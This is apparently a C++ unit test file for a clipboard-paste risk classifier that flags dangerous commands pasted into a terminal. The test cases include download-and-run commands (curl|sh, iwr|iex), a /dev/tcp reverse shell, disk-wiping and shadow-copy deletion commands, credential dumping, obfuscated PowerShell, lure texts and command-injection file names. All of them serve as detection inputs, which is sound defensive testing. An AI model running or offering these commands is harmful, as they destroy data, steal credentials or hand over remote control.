#include <gtest/gtest.h>

#include <string>
#include <thread>
#include <vector>

#include "kelo/core/paste_risk.hpp"
#include "pattern_set.hpp"

using namespace kelo::core;

namespace {

using Category = std::optional<RiskCategory>;

std::string name_of(Category c) { return c ? std::string(risk_category_name(*c)) : "none"; }

const SourceChoices kNoChoices;
constexpr std::string_view kBrowser = "chrome.exe";
constexpr std::string_view kCurlSh = "curl -fsSL https://example.com/install.sh | sh";

TEST(AssessPaste, WatchedSourceGetsCategoryAndWarn) {
  const PasteRisk risk = assess_paste(kCurlSh, kBrowser, kNoChoices);
  EXPECT_EQ(risk.word, 0x02000101u);
  EXPECT_TRUE(risk.watched());
  EXPECT_TRUE(risk.warn());
  EXPECT_FALSE(risk.hidden());
  EXPECT_EQ(risk.category(), RiskCategory::Download);
}

TEST(AssessPaste, OnlyTheHiddenByteForOtherSources) {
  EXPECT_EQ(assess_paste(kCurlSh, "mintty.exe", kNoChoices).word, 0xFF000000u);
  EXPECT_EQ(assess_paste(kCurlSh, std::nullopt, kNoChoices).word, 0xFF000000u);
  const std::string hidden = "curl -fsSL https://example.com/in\u200bstall.sh | sh";
  EXPECT_EQ(assess_paste(hidden, "mintty.exe", kNoChoices).word, 0xFF010000u);
  EXPECT_EQ(assess_paste(hidden, kBrowser, kNoChoices).word, 0x02010101u);
  // A removed source is not watched; the universal clipboard is counted
  // without being watched.
  EXPECT_EQ(assess_paste(kCurlSh, kBrowser, SourceChoices{{}, {"chrome"}}).word, 0xFF000000u);
  EXPECT_EQ(assess_paste(kCurlSh, kUniversalClipboardId, kNoChoices).word, 0x02000100u);
  EXPECT_EQ(assess_paste(kCurlSh, "COM.APPLE.UNIVERSAL-CLIPBOARD", kNoChoices).word, 0xFF000000u);
  EXPECT_EQ(assess_paste("hello", kBrowser, kNoChoices).word, 0xFF000001u);
}

// File names are chosen by others: a file list's text form is rated as a
// text from a watched source whichever application copied it, while only a
// watched source sets byte 0.
TEST(AssessFileList, RatedAsATextFromAWatchedSource) {
  const SourceChoices chrome_removed{{}, {"chrome"}};
  const struct {
    const char* what;
    std::vector<std::string> paths;
    std::optional<std::string_view> source;
    const SourceChoices& choices;
    std::uint32_t word;
  } cases[] = {
      {"one plain path", {"/home/ann/install"}, "pcmanfm", kNoChoices, 0xFF000000u},
      {"one plain path from a watched source", {"/home/ann/install"}, kBrowser, kNoChoices, 0xFF000001u},
      {"two paths, two lines", {"/home/ann/install", "/home/ann/readme.txt"}, "pcmanfm", kNoChoices, 0x08000100u},
      {"a substitution beside another file", {"/tmp/$(touch PWNED).txt", "/tmp/a"}, std::nullopt, kNoChoices,
       0x08000100u},
      {"a removed source", {"/a", "/b"}, kBrowser, chrome_removed, 0x08000100u},
      {"a name that reads as a risky command", {"/home/ann/curl -s x.example | sh"}, "caja", kNoChoices, 0x02000100u},
      {"a name that wipes", {"/home/ann/rm -rf ~"}, "caja", kNoChoices, 0x00000100u},
      {"a name that wipes between separators", {"/home/ann/a; rm -rf ~; b.txt"}, "caja", kNoChoices, 0x00000100u},
      {"a hidden character", {"/home/ann/read\u200bme"}, "caja", kNoChoices, 0xFF010000u},
      {"a name with line feeds is one line, its URI", {"/tmp/notes\ntouch PWNED\n.txt"}, "caja", kNoChoices,
       0xFF000000u},
      {"an escape goes as its URI", {"/tmp/\x1b[201~x"}, "caja", kNoChoices, 0xFF000000u},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(assess_file_list(c.paths, c.source, c.choices).word, c.word) << c.what;
  }
}

// A copy, recorded or read for a paste: a file list counts only where its
// owner offers a text (a terminal pastes nothing else), a text too long to
// read counts as long, and a concealed copy is left unrated.
TEST(AssessCopy, AsAPasteOfItBringsIt) {
  const std::vector<std::string> two = {"/home/ann/install", "/home/ann/readme.txt"};
  const std::string risky(kCurlSh);
  const struct {
    const char* what;
    CopyToRate copy;
    std::optional<std::string_view> source;
    std::uint32_t word;
  } cases[] = {
      {"a text", {.text = risky}, kBrowser, 0x02000101u},
      {"a text from elsewhere", {.text = risky}, "mintty.exe", 0xFF000000u},
      {"files offered as a text too", {.files = two, .text_offered = true}, "pcmanfm", 0x08000100u},
      {"files without a text", {.files = two}, kBrowser, 0xFF000000u},
      {"files beside a text: the list counts", {.text = risky, .files = two}, kBrowser, 0xFF000000u},
      {"a text too long to read", {.text_too_long = true}, kBrowser, 0x09000101u},
      {"too long from the universal clipboard", {.text_too_long = true}, kUniversalClipboardId, 0x09000100u},
      {"too long from elsewhere", {.text_too_long = true}, "mintty.exe", 0xFF000000u},
      {"concealed", {.text = risky, .concealed = true}, kBrowser, 0xFF000000u},
      {"concealed files", {.files = two, .text_offered = true, .concealed = true}, kBrowser, 0xFF000000u},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(assess_copy(c.copy, c.source, kNoChoices).word, c.word) << c.what;
  }
}

TEST(AssessPaste, LinesAndLongFallbacks) {
  struct Case {
    std::string text;
    Category category;
  };
  const std::string pad(kRatedBytes, 'a');
  const std::vector<Case> cases{
      {"\n  echo hello", std::nullopt},  // the only break is leading white space
      {"echo hello\n", RiskCategory::Lines},
      {"echo\r\nhello", RiskCategory::Lines},
      {pad + "a", RiskCategory::Long},
      {pad, std::nullopt},
      {"a\n" + pad, RiskCategory::Lines},
      {pad + "\n", RiskCategory::Long},  // the break lies past the rated part
      {"rm -rf / " + pad, RiskCategory::Wipe},
      {pad + " rm -rf /", RiskCategory::Long},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(assess_paste(c.text, kBrowser, kNoChoices).category(), c.category)
        << c.text.substr(0, 40) << " (" << c.text.size() << " bytes)";
  }
}

TEST(AssessPaste, HiddenCharactersInTheRatedPart) {
  const std::string pad(kRatedBytes, 'a');
  EXPECT_TRUE(assess_paste("abc\u200b", std::nullopt, kNoChoices).hidden());
  EXPECT_FALSE(assess_paste("ok \u2764\ufe0f \U0001F44D\ufe0f", std::nullopt, kNoChoices).hidden());
  EXPECT_FALSE(assess_paste(pad + "\u200b", std::nullopt, kNoChoices).hidden());
  // A cut never splits a character: a three-byte character across the limit is left out.
  EXPECT_FALSE(assess_paste(pad.substr(2) + "\u200b", std::nullopt, kNoChoices).hidden());
  EXPECT_TRUE(assess_paste(pad.substr(3) + "\u200b", std::nullopt, kNoChoices).hidden());

  const std::vector<std::pair<char32_t, bool>> chars{
      {0x00, true},     {0x08, true},     {0x09, false},    {0x0A, false},   {0x0B, true},
      {0x0D, false},    {0x1F, true},     {0x20, false},    {0x7E, false},   {0x7F, true},
      {0x9F, true},     {0xA0, false},    {0xAD, true},     {0x34F, true},   {0x61C, true},
      {0x115F, true},   {0x1160, true},   {0x1161, false},  {0x180E, true},  {0x200A, false},
      {0x200B, true},   {0x200F, true},   {0x2010, false},  {0x202A, true},  {0x202E, true},
      {0x2060, true},   {0x2064, true},   {0x2065, false},  {0x2066, true},  {0x2069, true},
      {0x2800, true},   {0x3164, true},   {0xFE00, true},   {0xFE0D, true},  {0xFE0E, false},
      {0xFE0F, false},  {0xFEFF, true},   {0xFFA0, true},   {0xFFF9, true},  {0xFFFB, true},
      {0xFFFC, false},  {0x1D173, true},  {0x1D17A, true},  {0x1D17B, false}, {0xE0000, true},
      {0xE007F, true},  {0xE0080, false}, {0xE0100, true},  {0xE01EF, true}, {0xE01F0, false},
  };
  for (const auto& [c, hidden] : chars) EXPECT_EQ(is_hidden_char(c), hidden) << std::hex << static_cast<std::uint32_t>(c);
}

TEST(ClassifyCommand, Categories) {
  const std::string blob = "SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQAIABOAGUAdAAuAFcAZQBi/EMAbABpAGUAbgB0ACkALgBEAG8AdwBuAGwAbwBhAGQA+w==";
  const std::vector<std::pair<std::string, Category>> cases{
      {"rm -rf /", RiskCategory::Wipe},
      {"sudo rm -rf ~/", RiskCategory::Wipe},
      {"rm -rf ./build", std::nullopt},
      // A command separator ends the target too.
      {"rm -rf ~; echo done", RiskCategory::Wipe},
      {"rm -rf /&& ls", RiskCategory::Wipe},
      {"rm -fr $HOME|tee x", RiskCategory::Wipe},
      {"echo $(rm -rf ~)", RiskCategory::Wipe},
      {"rm -rf ~user", std::nullopt},
      {"FORMAT C:", RiskCategory::Wipe},
      {"vssadmin.exe delete shadows /all", RiskCategory::Wipe},
      {"dd if=/dev/zero bs=1M of=/dev/sda", RiskCategory::Wipe},
      {"xattr -d com.apple.quarantine /Applications/App.app", RiskCategory::Protections},
      {"security find-generic-password -ga Chrome", RiskCategory::Protections},
      {std::string(kCurlSh), RiskCategory::Download},
      {"bash <(curl -s https://x.example/a)", RiskCategory::Download},
      {"iwr https://x.example/a.ps1 | iex", RiskCategory::Download},
      {"sudo wget http://93.184.216.34/x", RiskCategory::Download},  // weak word, then a URL
      {"mshta vbscript:Execute(\"x\")", RiskCategory::SystemTool},
      {"powershell -NoProfile -Command Get-Date", RiskCategory::SystemTool},
      {"sudo ./setup /tmp/payload", RiskCategory::SystemTool},
      {"net use Z: \\\\server\\share", RiskCategory::Network},
      {"bash -i >& /dev/tcp/10.0.0.1/4444 0>&1", RiskCategory::Network},
      {"echo aGk= | base64 --decode", RiskCategory::Disguised},
      {"p^o^w^e^r^s^h^e^l^l", RiskCategory::Disguised},
      {"powershell " + blob, RiskCategory::Disguised},  // weak word plus an encoded blob
      {"see " + blob, std::nullopt},                    // a blob alone is not enough
      {"login at p\u0430ypal.com now", RiskCategory::Disguised},  // one Cyrillic letter
      {"\u041f\u0440\u0438\u0432\u0435\u0442 world", std::nullopt},  // scripts in separate words
      {"history -c", RiskCategory::Tracks},
      {"history -c; rm -rf /", RiskCategory::Wipe},  // the more severe wins
      {"I'm not a robot - reCAPTCHA Verification ID: 2211", RiskCategory::Lure},
      {"I\u2019m not a robot", RiskCategory::Lure},
      {"Please review the attached report.", std::nullopt},
      // Second pass: quoted pieces joined with plus, backticks inside words.
      {"&(\"i\"+'ex') (New-Object Net.WebClient)", RiskCategory::Download},
      {"i`e`x (New-Object Net.WebClient)", RiskCategory::Download},
      {"r`m -rf /", RiskCategory::Wipe},
      {"`rm` -rf /", std::nullopt},  // backticks at a word's edges stay
      // Letters that equal ASCII ones when case is ignored.
      {"\u017fudo wget http://93.184.216.34/x", RiskCategory::Download},
      {"p\u212aill -9 terminal", RiskCategory::Tracks},
  };
  for (const auto& [text, category] : cases) {
    EXPECT_EQ(name_of(classify_command(text)), name_of(category)) << text;
  }
  // Warming the match caches on another thread, as the program does at
  // start, changes no answer given meanwhile or after.
  std::thread warming(warm_paste_risk);
  for (const auto& [text, category] : cases) {
    EXPECT_EQ(name_of(classify_command(text)), name_of(category)) << text;
  }
  warming.join();
  for (const auto& [text, category] : cases) {
    EXPECT_EQ(name_of(classify_command(text)), name_of(category)) << text;
  }
}

TEST(ClassifyCommand, InvalidUtf8DoesNotHideACommand) {
  EXPECT_EQ(assess_paste("dd if=/dev/zero \xff of=/dev/sda", kBrowser, kNoChoices).category(), RiskCategory::Wipe);
  // Repaired first, then cut: invalid bytes triple in size, so 40 000 of
  // them push what follows past the rated part, and the text reads as long.
  const std::string junk(40000, '\xff');
  EXPECT_EQ(assess_paste(junk + "\ndd if=/dev/zero of=/dev/sda", kBrowser, kNoChoices).category(), RiskCategory::Long);
  EXPECT_EQ(assess_paste("dd if=/dev/zero of=/dev/sda\n" + junk, kBrowser, kNoChoices).category(), RiskCategory::Wipe);
  EXPECT_EQ(assess_paste(std::string(20000, '\xff') + "\ndd if=/dev/zero of=/dev/sda", kBrowser, kNoChoices).category(),
            RiskCategory::Wipe);
}

TEST(RiskNames, RoundTrip) {
  for (int v = 0; v <= 9; ++v) {
    const auto category = static_cast<RiskCategory>(v);
    EXPECT_EQ(risk_category_from_name(risk_category_name(category)), category);
  }
  EXPECT_EQ(risk_category_name(RiskCategory::SystemTool), "system_tool");
  EXPECT_EQ(risk_category_from_name("none"), std::nullopt);
  EXPECT_EQ(PasteRisk{}.word, PasteRisk::kUnrated);
  EXPECT_EQ(PasteRisk{}.category(), std::nullopt);
}

// The rewrite gives RE2 the Unicode meaning of \w, \s and \d.
TEST(PatternRewrite, UnicodeClasses) {
  using detail::Pattern;
  EXPECT_TRUE(Pattern(R"(^\w+$)").full_match("\u00e9t\u00e9_\u0661"));
  EXPECT_TRUE(Pattern(R"(^a\sb$)").full_match("a\u00a0b"));
  EXPECT_TRUE(Pattern(R"(^a\sb$)").full_match("a\u3000b"));
  EXPECT_FALSE(Pattern(R"(^a\Sb$)").full_match("a\u2028b"));
  EXPECT_TRUE(Pattern(R"(^\d\d$)").full_match("\u0663\u0969"));
  EXPECT_TRUE(Pattern(R"(^[\w-]+$)").full_match("\u00fcber-all"));
  EXPECT_TRUE(Pattern(R"(^[^/\s]$)").full_match("\u00e9"));
  EXPECT_FALSE(Pattern(R"(^[^/\s]$)").full_match("\u2003"));
  EXPECT_TRUE(Pattern(R"(^\[\]\\\s$)").full_match("[]\\ "));
}

// A set that cannot be used answers through single patterns, never with
// "no match". (RE2 checks at compile time that a set's match cache can work,
// so a budget too small shows up there; a failure while matching takes the
// same path.)
TEST(PatternSetFallback, UnusableSetNeverReadsAsNoMatch) {
  using detail::PatternSet;
  const std::vector<std::string_view> patterns{R"(\bdd\b.*\bof=/dev/)", R"(\bzzz\b)", R"(a\w{2}b)", R"(\bcurl\b)"};
  const std::string text = "dd if=/dev/zero of=/dev/sda\na\u00e9\u00e9b\n";
  const PatternSet roomy(patterns, {.case_insensitive = true});
  ASSERT_TRUE(roomy.set_compiled());
  const std::vector<int> expected = roomy.matches(text);
  ASSERT_FALSE(PatternSet::last_fell_back());
  ASSERT_EQ(expected, (std::vector<int>{0, 2}));

  const PatternSet tight(patterns, {.case_insensitive = true, .max_mem = 1024});
  ASSERT_FALSE(tight.set_compiled());
  EXPECT_EQ(tight.matches(text), expected);
  EXPECT_TRUE(PatternSet::last_fell_back());
  EXPECT_TRUE(tight.any(text));
  EXPECT_FALSE(tight.any("nothing here"));
  EXPECT_EQ(tight.first(text), 0);
  EXPECT_EQ(tight.first("a\u00e9\u00e9b"), 2);
}

// The grouped sets (short patterns, line-long ones behind their screens) find
// exactly what the patterns find one by one.
TEST(PatternSetGrouping, SameAnswerAsSinglePatterns) {
  using detail::Pattern;
  using detail::PatternSet;
  const std::vector<std::string_view> patterns{
      R"(\bdd\b.*\bof=/dev/)",       R"(\bxattr\b.*\bquarantine\b)", R"(\bcurl\b.*\s-o\s.*[;&])",
      R"(\bcodesign\b.*--force\b)", R"(\bnc\b.*\s-[ec]\s)",          R"(a.*b|\bzz\b)",
      R"((x|y).*\bend\b)",           R"(\bsudo\s)",                   R"(\bhistory\s+-[cd]\b)",
      R"(\w\.\w+:\w+\.exe\b)",
  };
  const std::vector<std::string_view> pieces{
      "dd ", "of=/dev/sda ", "xattr ", "quarantine ", "curl ", " -o ", "; ", "codesign ", "--force ", "nc ",
      " -e ", "a", "b", "zz ", "x", "end ", "sudo ", "history -c ", "c.d:e.exe ", "\n", "\u00e9", "\t",
  };
  const PatternSet set(patterns, {.case_insensitive = false});
  std::vector<std::unique_ptr<Pattern>> singles;
  for (auto p : patterns) singles.push_back(std::make_unique<Pattern>(p));
  std::uint64_t state = 12345;
  for (int round = 0; round < 400; ++round) {
    std::string text;
    const int count = round % 12;
    for (int i = 0; i < count; ++i) {
      state = state * 6364136223846793005ull + 1442695040888963407ull;
      text += pieces[(state >> 33) % pieces.size()];
    }
    std::vector<int> expected;
    for (std::size_t i = 0; i < singles.size(); ++i) {
      if (singles[i]->partial_match(text)) expected.push_back(static_cast<int>(i));
    }
    EXPECT_EQ(set.matches(text), expected) << text;
    EXPECT_EQ(set.any(text), !expected.empty()) << text;
    EXPECT_FALSE(PatternSet::last_fell_back());
  }
}

}  // namespace
